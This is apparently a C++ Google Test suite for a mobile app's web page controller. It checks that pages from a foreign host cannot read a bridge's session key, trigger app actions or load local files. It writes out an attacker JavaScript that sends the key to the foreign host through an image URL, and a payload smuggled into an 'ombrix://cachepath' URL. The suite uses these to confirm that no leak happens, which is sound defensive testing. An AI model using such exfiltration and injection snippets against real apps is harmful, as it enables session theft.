// A page controller on the real engine, attacked by foreign pages: each case is a way a page
// whose text did not come from us tries to reach the bridge (and with it the session key) or
// an action. The web host and the foreign host are two loopback servers on their own ports;
// pages reach the client through the tunnel, answered here: foreign addresses with the
// attacker's page, the web host's with a page of ours. The attacker's page sends the session key to
// its own host as soon as window.Ombrix answers it.
#include "tests/support/TestPrelude.h"

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <cstdlib>
#include <functional>
#include <string>
#include <vector>

#include "platform/net/CookieStore.h"
#include "platform/net/FormBody.h"
#include "platform/net/HttpUrl.h"
#include "platform/ui/WebView.h"
#include "platform/webkit/GlibLoop.h"
#include "platform/webkit/WebKitEngine.h"
#include "tests/support/ConsoleCapture.h"
#include "tests/support/HttpTestServer.h"
#include "tests/support/XServer.h"
#include "tests/web/pages/PageControllerFixture.h"
#include "tests/webkit/EngineSuite.h"
#include "web/BridgeServices.h"
#include "web/OMXWebViewManager.h"

namespace {

using pagetest::text8;
using platform::String;

// Counts the times it gave the key out: to our page's control, and to no one else.
struct KeyHolder : ombrix::BridgeServices {
  String sessionKey() const override {
    ++given;
    return u"sid-secret";
  }
  mutable std::atomic<int> given{0};
};

class PageTrustEngineTest : public pagetest::PageControllerFixture,
                            public ::testing::WithParamInterface<const char*> {
 protected:
  static void SetUpTestSuite() { ASSERT_NO_FATAL_FAILURE(enginetest::startEngineForNewViews()); }

  void SetUp() override {
    PageControllerFixture::SetUp();
    ombrix::BridgeServices::install(keys);
    ownHost = "127.0.0.1:" + std::to_string(own.port());
    foreignHost = "127.0.0.1:" + std::to_string(foreign.port());
    client_.setWebHost(platform::fromUtf8(ownHost));
    own.route("/iphone/js/app.js", testsupport::HttpReply::ok("var app = 1;", "text/javascript"));
    own.route("/iphone/post", testsupport::HttpReply::ok("<title>thanks</title>", "text/html"));
    foreign.route("/iphone/js/app.js", testsupport::HttpReply::ok(leakScript(), "text/javascript"));
    foreign.route("/leak.html", testsupport::HttpReply::ok(leakPage(), "text/html"));
    ASSERT_TRUE(pages_->pageDb()->savePage(
        u"static_home",
        u"<title>home</title><script src=\"ombrix_cache_file://js/app.js\"></script>", 0, 1));
    controller->view();
    controller->viewWillAppear(false);
    ASSERT_TRUE(pump([&] { return ownPageReady(); }));
    // The control: our page reaches the key.
    ASSERT_EQ(eval(top(), "window.Ombrix.sessionId()"), "sid-secret");
    ASSERT_EQ(keys->given, 1);
  }
  void TearDown() override {
    ombrix::BridgeServices::install(nullptr);
    PageControllerFixture::TearDown();
  }

  // What the attacker's page runs: the key to its own host, whenever it can read it. It counts
  // its tries, the key requests it sent and those that ended (a refused one ends in an error).
  std::string leakScript() const {
    return "(function () { var w = window; w.leakTries = w.leakTries || 0; "
           "w.leakSent = w.leakSent || 0; w.leakEnded = w.leakEnded || 0; "
           "function leak() { ++w.leakTries; try { var k = w.Ombrix && w.Ombrix.sessionId(); "
           "if (k) { ++w.leakSent; var i = new Image(); "
           "i.onload = i.onerror = function () { ++w.leakEnded; }; i.src = 'http://" +
           foreignHost + "/got/' + k; } } catch (e) {} } leak(); setInterval(leak, 2); })();";
  }
  std::string leakPage() const {
    return "<title>evil</title><script>" + leakScript() + "</script>";
  }
  bool leaked() const {
    for (const auto& request : foreign.requests())
      if (request.path.rfind("/got", 0) == 0) return true;
    return false;
  }

  static std::string eval(ombrix::OmbrixWebView& view, const std::string& script) {
    return text8(view.stringByEvaluatingJavaScriptFromString(platform::fromUtf8(script)));
  }
  // Script of the page shown in the view: the page's own doing.
  static void pageRuns(ombrix::OmbrixWebView& view, const std::string& script) {
    view.stringByEvaluatingJavaScriptFromString(
        platform::fromUtf8("setTimeout(function () { " + script + " }, 0)"));
  }
  bool ownPageReady() { return controller->webView() && top().ownPageShown(); }
  // The top page has loaded from an address of that host (whatever its text).
  bool loadedFrom(const std::string& host) {
    return controller->webView() && top().ombrixURL() && !top().contentRequest() &&
           !top().loadFromString() &&
           text8(top().ombrixURL()->absoluteString()).find("//" + host + "/") != std::string::npos;
  }
  bool topIs(const char* title) {
    return controller->webView() && !top().isLoading() && eval(top(), "document.title") == title;
  }

  // The tunnel answers: foreign addresses with the attacker's page, the web host's with ours.
  void answerTunnelRequests() {
    for (const auto& request : cache_->queuedRequests()) {
      if (request->connectionType() != ombrix::kConnectionTcp) continue;
      const bool ours = ombrix::isUnderWebPrefix(request->url(), client_.ombrixWebPrefix());
      answerTunnel(request->url().absoluteString(), ours                  ? "<title>ours</title>"
                                                    : foreignPage.empty() ? leakPage()
                                                                          : foreignPage);
    }
  }
  // Runs the engine, the web cache and (unless told not to) the page timers, until `done` or
  // 20 s.
  bool pump(const std::function<bool()>& done, bool moveClock = true) {
    const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(20);
    while (!done()) {
      if (std::chrono::steady_clock::now() > end) return false;
      answerTunnelRequests();
      cache_->startNewCacheConnectionIfPossible();
      env.runUntilIdle();
      platform::GlibLoop::main().iterate(5);
      if (moveClock) env.advance(0.005);
    }
    return true;
  }
  static int pageCount(ombrix::OmbrixWebView& view, const char* name) {
    return std::atoi(eval(view, std::string("String(window.") + name + " || 0)").c_str());
  }
  // Runs the pages until the client's after-load steps for what they show have been due (the
  // clock moves), then until the attacker's page in `view` has tried `tries` times more and
  // each key request it sent has ended: by then one that got through is in the foreign host's
  // log. False after 20 s, which only a failing test meets.
  bool attackerHadItsChances(ombrix::OmbrixWebView& view, int tries = 3) {
    if (!afterLoadStepsDue()) return false;
    const int from = pageCount(view, "leakTries");
    return pump([&] {
             return pageCount(view, "leakTries") >= from + tries &&
                    pageCount(view, "leakEnded") == pageCount(view, "leakSent");
           }) &&
           enginetest::settle(view);
  }
  // The engine has put the navigations the view's page asked for so far to the client, the
  // client has answered them, a load it let through has ended and its after-load steps have
  // been due (the clock moves).
  bool answered(ombrix::OmbrixWebView& view) {
    return enginetest::settle(view) && pump([&] { return !view.isLoading(); }) &&
           afterLoadStepsDue() && enginetest::settle(view);
  }
  // Runs the pages until the client's after-load steps for the loads that have ended are due:
  // the step after a load and the script it puts off come well within a tenth of a second.
  bool afterLoadStepsDue() {
    const double due = env.clock->monotonic() + 0.1;
    return pump([&] { return env.clock->monotonic() >= due; });
  }
  String ownAddress(const std::string& path) const {
    return platform::fromUtf8("http://" + ownHost + path);
  }

  std::shared_ptr<KeyHolder> keys = std::make_shared<KeyHolder>();
  testsupport::HttpTestServer own, foreign;
  std::string ownHost, foreignHost;
  std::string foreignPage;  // what the tunnel answers for foreign addresses, when set
};

TEST_P(PageTrustEngineTest, AForeignPageNeverReachesTheKeyNorAnAction) {
  const std::string attack = GetParam();
  ombrix::OmbrixWebView& home = top();
  // The views that may show the attacker's page when the attack is over, besides the top one.
  std::vector<ombrix::OmbrixWebView*> watched;
  if (attack == "store name on a foreign host") {
    // Our page's text under a foreign address would load its scripts from there.
    pageRuns(home, "location.href = 'http://" + foreignHost + "/iphone/static_home'");
    ASSERT_TRUE(pump([&] { return loadedFrom(foreignHost); }));
  } else if (attack == "prefix and a foreign cache address") {
    const std::string cached =
        "http://" + foreignHost + "/c?ombrix_html_cache=1&__m=iphone&__v=139";
    // What the foreign page starts goes to the web host itself, which answers a page.
    own.route("/http://" + foreignHost + "/c",
              testsupport::HttpReply::ok("<title>ours</title>", "text/html"));
    pageRuns(home, "location.href = 'http://" + foreignHost + "/c?ombrix_html_cache=1'");
    ASSERT_TRUE(pump([&] { return topIs("evil"); }));
    ombrix::OmbrixWebView& evil = top();
    pageRuns(evil, "location.href = 'http://" + ownHost + "/" + cached + "'");
    ASSERT_TRUE(answered(evil));
    ASSERT_TRUE(answered(top()));
    watched.push_back(&evil);
  } else if (attack == "action from a hidden foreign page") {
    pageRuns(home, "location.href = 'http://" + foreignHost + "/evil'");
    ASSERT_TRUE(pump([&] { return topIs("evil"); }));
    ombrix::OmbrixWebView& evil = top();
    // Nor does it load the client's local files.
    writeText(home_.path() / "local.js", "window.localRead = 1;");
    pageRuns(evil,
             "var s = document.createElement('script'); s.onload = s.onerror = function () { "
             "window.localEnded = 1; }; s.src = 'file://" +
                 (home_.path() / "local.js").string() + "'; document.body.appendChild(s);");
    ASSERT_TRUE(pump([&] { return pageCount(evil, "localEnded") == 1; }));
    EXPECT_EQ(eval(evil, "String(window.localRead)"), "undefined");
    pageRuns(evil, "location.href = 'ombrix://clearcache'");
    ASSERT_TRUE(answered(evil));
    // Ours on top (the client opens it), then script built by the hidden page.
    controller->openUrl(ownAddress("/iphone/static_next"));
    ASSERT_TRUE(pump([&] { return ownPageReady() && &top() != &evil; }));
    // (No "://" in it: the engine would take what comes before it for a host and a port.)
    pageRuns(evil,
             "location.href = "
             "\"ombrix://cachepath~(new(Image)().src='http'+String.fromCharCode(58)+'//" +
                 foreignHost + "/got/'+window.Ombrix.sessionId(),String)?x\"");
    pageRuns(evil, "location.href = 'ombrix://slidenewpage?static_c'");
    ASSERT_TRUE(answered(evil));
    EXPECT_EQ(controller->historyCount(), 2);
    watched.push_back(&evil);
  } else if (attack == "freed view navigates") {
    pageRuns(home, "location.href = 'ombrix://slidenewpage?static_next'");
    ASSERT_TRUE(pump([&] { return ownPageReady() && &top() != &home; }));
    ombrix::OmbrixWebView* next = &top();
    pageRuns(*next, "location.href = 'ombrix://slideback'");
    ASSERT_TRUE(pump([&] { return &top() == &home; }));
    ASSERT_EQ(ombrix::OMXWebViewManager::sharedInstance().freeViews().size(), 1u);
    pageRuns(*next, "location.href = 'http://" + foreignHost + "/leak.html'");
    ASSERT_TRUE(answered(*next));
    EXPECT_NE(eval(*next, "document.title"), "evil");
    watched.push_back(next);
  } else if (attack == "form answer before the old page's plug") {
    pageRuns(home, "location.href = 'http://" + foreignHost + "/evil'");
    ASSERT_TRUE(pump([&] { return topIs("evil"); }, false));
    // The foreign page has loaded; its plug waits for the clock. It posts to the web host,
    // and the answer is on its way to the engine before the clock moves.
    ombrix::OmbrixWebView& evil = top();
    pageRuns(evil,
             "var f = document.createElement('form'); f.method = 'post'; f.action = 'http://" +
                 ownHost + "/iphone/post'; document.body.appendChild(f); f.submit();");
    ASSERT_TRUE(pump([&] { return evil.trustedPage(); }, false));
    env.advance(ombrix::PAdvancedWebViewController::kDidFinishLoadDelay);
    ASSERT_TRUE(pump([&] { return topIs("thanks") && ownPageReady(); }));
    // The foreign page is gone, and no end of its requests can be awaited now; but to read the
    // key it had to ask the bridge, and the count below has every answer given.
  }
  // Where the attacker's page is shown, it tries again after all the client did; elsewhere the
  // client's answers to the pages are in.
  watched.push_back(&top());
  for (ombrix::OmbrixWebView* view : watched) {
    if (eval(*view, "typeof window.leakTries") == "number")
      ASSERT_TRUE(attackerHadItsChances(*view)) << attack;
    else
      ASSERT_TRUE(answered(*view)) << attack;
  }
  EXPECT_EQ(keys->given, 1) << attack;
  EXPECT_FALSE(leaked()) << attack;
  EXPECT_TRUE(services->log.empty()) << attack << ": " << services->log.front();
}

// Our pages are shown at their own address, so they have the web host's origin, and load
// their cached files by the cache folder's address, never by a file: one.
TEST_F(PageTrustEngineTest, OurPagesHaveTheWebHostsOriginAndTheirCachedFiles) {
  ASSERT_TRUE(cache_->saveCacheWebFile(ownAddress("/iphone/js/cached.js"),
                                       platform::dataFromBytes("window.cachedRan = 1;")));
  ASSERT_TRUE(pages_->pageDb()->savePage(
      u"static_cached",
      u"<title>cached</title><script src=\"ombrix_cache_file://js/cached.js\"></script>", 0, 1));
  controller->openUrl(ownAddress("/iphone/static_cached"));
  ASSERT_TRUE(pump([&] { return ownPageReady() && topIs("cached"); }));
  EXPECT_EQ(eval(top(), "location.origin"), "http://" + ownHost);
  EXPECT_EQ(eval(top(), "String(window.cachedRan)"), "1");
  EXPECT_EQ(eval(top(), "document.scripts[0].src.split(':')[0]"), "ombrix-local");
  EXPECT_EQ(eval(top(), "window.Ombrix.sessionId()"), "sid-secret");
  // A foreign page asking for the same file neither runs it nor learns that it is there.
  const std::string cachedAddress = eval(top(), "document.scripts[0].src");
  pageRuns(top(), "location.href = 'http://" + foreignHost + "/evil'");
  ASSERT_TRUE(pump([&] { return topIs("evil"); }));
  pageRuns(top(),
           "var s = document.createElement('script'); s.onload = function () { document.title "
           "= 'ran'; }; s.onerror = function () { document.title = 'missing'; }; s.src = '" +
               cachedAddress + "'; document.body.appendChild(s);");
  ASSERT_TRUE(pump([&] { return topIs("ran") || topIs("missing"); }));
  EXPECT_EQ(eval(top(), "document.title"), "missing");
  EXPECT_EQ(eval(top(), "String(window.cachedRan)"), "undefined");
  EXPECT_TRUE(services->log.empty()) << services->log.front();
}

// A form of our page posts what the page built, fields and files, urlencoded or multipart,
// with the session key: the engine gives the client the form's body, and the client sends it.
TEST_F(PageTrustEngineTest, OurPagesFormsPostTheirFieldsAndFilesWithTheKey) {
  own.route("/iphone/post", testsupport::HttpReply::ok("<title>thanks</title>", "text/html"));
  const char* enctypes[] = {"application/x-www-form-urlencoded", "multipart/form-data"};
  for (const std::string enctype : enctypes) {
    const size_t before = own.requestCount();
    ASSERT_TRUE(pages_->pageDb()->savePage(
        u"static_form",
        platform::fromUtf8(
            "<title>form</title><form method=\"post\" action=\"post\" enctype=\"" + enctype +
            "\"><input name=\"q\" value=\"a b&c\u00e9\"><textarea name=\"t\">one\ntwo"
            "</textarea><input type=\"file\" name=\"f\"><button name=\"go\" value=\"1\">"
            "</button></form>"),
        0, 1));
    controller->openUrl(ownAddress("/iphone/static_form"));
    ASSERT_TRUE(pump([&] { return ownPageReady() && topIs("form"); })) << enctype;
    pageRuns(top(),
             "var d = new DataTransfer(); d.items.add(new File([new Uint8Array([0, 255, 13, "
             "10, 65])], 'a\"b.bin', {type: 'application/x-test'})); "
             "document.forms[0].f.files = d.files; document.forms[0].go.click();");
    ASSERT_TRUE(pump([&] { return topIs("thanks"); })) << enctype;
    const std::vector<testsupport::RecordedRequest> requests = own.requests();
    ASSERT_EQ(requests.size(), before + 1) << enctype;
    const testsupport::RecordedRequest& post = requests.back();
    EXPECT_EQ(post.method, "POST");
    EXPECT_EQ(post.path, "/iphone/post");
    EXPECT_EQ(post.headers.get("ombrix-sid"), platform::toUtf8(client_.sessionKey()));
    const std::string type(post.headers.get("Content-Type").value_or(""));
    EXPECT_EQ(type.substr(0, enctype.size()), enctype);
    const auto fields = platform::parseFormBody(type, post.body);
    ASSERT_TRUE(fields) << enctype << ": " << post.body;
    std::vector<std::string> seen;
    for (const platform::FormField& field : *fields)
      seen.push_back(field.name + "=" + field.value +
                     (field.filename ? ";" + *field.filename : ""));
    const bool multipart = enctype == "multipart/form-data";
    // A file goes as its bytes in multipart (the quote in its name escaped), as its name else.
    const std::string file =
        multipart ? "f=" + std::string("\0\xff\r\nA", 5) + ";a%22b.bin" : std::string("f=a\"b.bin");
    EXPECT_EQ(seen, (std::vector<std::string>{"q=a b&c\xc3\xa9", "t=one\r\ntwo", file, "go=1"}))
        << enctype;
  }
  // Past 32 MiB (a file counts by its size, before it is read) the form is not sent.
  testsupport::ConsoleCapture console;
  controller->openUrl(ownAddress("/iphone/static_form"));
  ASSERT_TRUE(pump([&] { return ownPageReady() && topIs("form"); }));
  const size_t before = own.requestCount();
  pageRuns(top(),
           "var d = new DataTransfer(); d.items.add(new File([new Uint8Array(33 * 1024 * "
           "1024)], 'big.bin')); document.forms[0].f.files = d.files; "
           "document.forms[0].go.click();");
  ASSERT_TRUE(pump([&] { return console.contains("cannot be read: it is not sent"); }));
  EXPECT_EQ(own.requestCount(), before);
  EXPECT_TRUE(services->log.empty()) << services->log.front();
}

// A foreign page shown in our page view reaches the web host only as anyone could: what it
// starts without a person's tap (a form sent on load, a location set by its script, a hop
// through its own host) arrives without the session key and without our pages' cookies.
TEST_F(PageTrustEngineTest, WhatAForeignPageStartsReachesTheWebHostWithoutTheKey) {
  platform::CookieStore::shared(platform::CookieJar::kClient)
      ->setCookiesFromResponse(*platform::HttpUrl::parse("http://" + ownHost + "/"),
                               {"ours=1; HttpOnly; Path=/"});
  own.route("/iphone/landing", testsupport::HttpReply::ok("<title>landed</title>", "text/html"));
  foreign.route("/hop",
                testsupport::HttpReply::redirect(302, "http://" + ownHost + "/iphone/landing"));
  struct Case {
    const char* attack;
    std::string script;  // the foreign page's, run as it loads
    const char* method;
    const char* path;  // where it arrives at the web host
  };
  const Case cases[] = {
      {"a form sent on load",
       "var f = document.createElement('form'); f.method = 'post'; f.action = 'http://" + ownHost +
           "/iphone/post'; var i = document.createElement('input'); i.name = 'x'; i.value = "
           "'1'; f.appendChild(i); document.body.appendChild(f); setTimeout(function () { "
           "f.submit(); }, 0);",
       "POST", "/iphone/post"},
      {"the location set by script", "location.href = 'http://" + ownHost + "/iphone/landing';",
       "GET", "/iphone/landing"},
      {"a hop through its own host", "location.href = 'http://" + foreignHost + "/hop';", "GET",
       "/iphone/landing"},
  };
  for (const Case& c : cases) {
    foreignPage = "<title>evil</title><body><script>" + c.script + "</script></body>";
    const size_t before = own.requestCount();
    controller->openUrl(ownAddress("/iphone/static_home"));
    ASSERT_TRUE(pump([&] { return ownPageReady() && topIs("home"); })) << c.attack;
    pageRuns(top(), "location.href = 'http://" + foreignHost + "/evil'");
    ASSERT_TRUE(pump([&] { return own.requestCount() > before; })) << c.attack;
    const testsupport::RecordedRequest arrived = own.requests()[before];
    EXPECT_EQ(arrived.method, c.method) << c.attack;
    EXPECT_EQ(arrived.path, c.path) << c.attack;
    EXPECT_FALSE(arrived.headers.has("ombrix-sid")) << c.attack;
    EXPECT_FALSE(arrived.headers.has("cookie")) << c.attack;
    ASSERT_TRUE(pump([&] { return !top().contentRequest(); })) << c.attack;
  }
  EXPECT_TRUE(services->log.empty()) << services->log.front();
}

INSTANTIATE_TEST_SUITE_P(Attacks, PageTrustEngineTest,
                         ::testing::Values("store name on a foreign host",
                                           "prefix and a foreign cache address",
                                           "action from a hidden foreign page",
                                           "freed view navigates",
                                           "form answer before the old page's plug"));

}  // namespace
